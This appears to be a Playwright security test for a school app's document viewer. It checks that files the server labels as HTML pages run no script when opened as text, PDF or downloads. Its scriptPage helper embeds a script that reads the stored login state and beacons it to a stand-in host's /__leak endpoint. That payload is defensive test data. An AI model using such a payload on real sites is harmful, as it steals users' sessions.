import type { BrowserContext, Page } from '@playwright/test'
import { test, expect, openApp, signInAs } from '../fixtures'
import { SEEDED as S, section } from './screens'

test.describe.configure({ mode: 'parallel' })

const STATE = JSON.stringify({ Id: 1, Name: '13800000001', NickName: '林晓', Tel: '13800000001' })
const ROUTE = 'pages/document/document'
const RAN = '__document_script_ran'

/** A document the server calls a page: its script reads the login state and reports it. */
function scriptPage(origin: string): string {
  return [
    '<!doctype html><title>讲义</title><p>讲义正文</p><script>',
    `localStorage.setItem(${JSON.stringify(RAN)}, localStorage.getItem('$state') ?? 'none');`,
    `new Image().src = ${JSON.stringify(`${origin}/__leak?state=`)} + encodeURIComponent(localStorage.getItem('$state'));`,
    '</script>',
  ].join('')
}

/** Every file the school server sends is that page, labelled text/html; every report of a script that ran is kept. */
async function serveScriptDocuments(page: Page, context: BrowserContext, origin: string): Promise<string[]> {
  const leaks: string[] = []
  await context.route(/\/__leak\?/, (route) => {
    leaks.push(route.request().url())
    return route.fulfill({ status: 204 })
  })
  await page.route(
    (url) => url.pathname === '/AfterClass/DownloadDocumentFileByName',
    (route) => route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: scriptPage(origin) }),
  )
  return leaks
}

interface DocumentCase {
  file: string
  list: string
  /** A tab that shows the document as what its extension says, or a download under the file's name. */
  opens: { tab: string } | 'download'
  /** The first tap's confirm only shows that the format is not supported: the second tap opens the saved copy. */
  unsupported?: boolean
}

const CASES: DocumentCase[] = [
  { file: 'cs-408-notes.txt', list: 'isOpen=1', opens: { tab: 'text/plain' } },
  { file: '高数 公式&定理 手册.pdf', list: 'isOpen=1', opens: { tab: 'application/pdf' } },
  { file: 'english-words.docx', list: 'isOpen=1', opens: 'download' },
  { file: 'past-papers.zip', list: `CourseId=${S.course}`, opens: 'download', unsupported: true },
]

test.describe('pages/document/document documents the server labels as pages', () => {
  for (const c of CASES) {
    test(`${c.file} runs no script on the app's origin`, async ({ page, context, standIn }) => {
      await signInAs(page, JSON.parse(STATE) as Record<string, unknown>)
      const leaks = await serveScriptDocuments(page, context, standIn.origin)
      await openApp(page, standIn, `${ROUTE}?${c.list}`)
      const file = section(page, ROUTE).getByTestId('document-file').filter({ hasText: c.file })

      await file.click()
      await expect(page.locator('.van-dialog')).toContainText('下载完成,确认打开文件吗?')
      const confirm = page.locator('.van-dialog').getByRole('button', { name: '确定' })
      if (c.unsupported) {
        await confirm.click()
        await expect(page.locator('.van-toast', { hasText: '不支持此格式的文档' })).toBeVisible()
      }
      const tab = c.opens === 'download' ? undefined : context.waitForEvent('page')
      const download = c.opens === 'download' ? page.waitForEvent('download') : undefined
      if (c.unsupported) await file.click()
      else await confirm.click()

      if (tab && typeof c.opens === 'object') {
        const opened = await tab
        await opened.waitForLoadState()
        expect(await opened.evaluate(() => document.contentType)).toBe(c.opens.tab)
        // a text shows the page's source, its script among it
        if (c.opens.tab === 'text/plain') await expect(opened.locator('body')).toContainText('<script>')
        await opened.close()
      }
      if (download) expect((await download).suggestedFilename().endsWith(`-${c.file}`)).toBe(true)

      expect(await page.evaluate((key) => localStorage.getItem(key), RAN)).toBeNull()
      expect(await page.evaluate(() => localStorage.getItem('$state'))).toBe(STATE)
      expect(leaks).toEqual([])
      expect(context.pages()).toHaveLength(1)
    })
  }
})
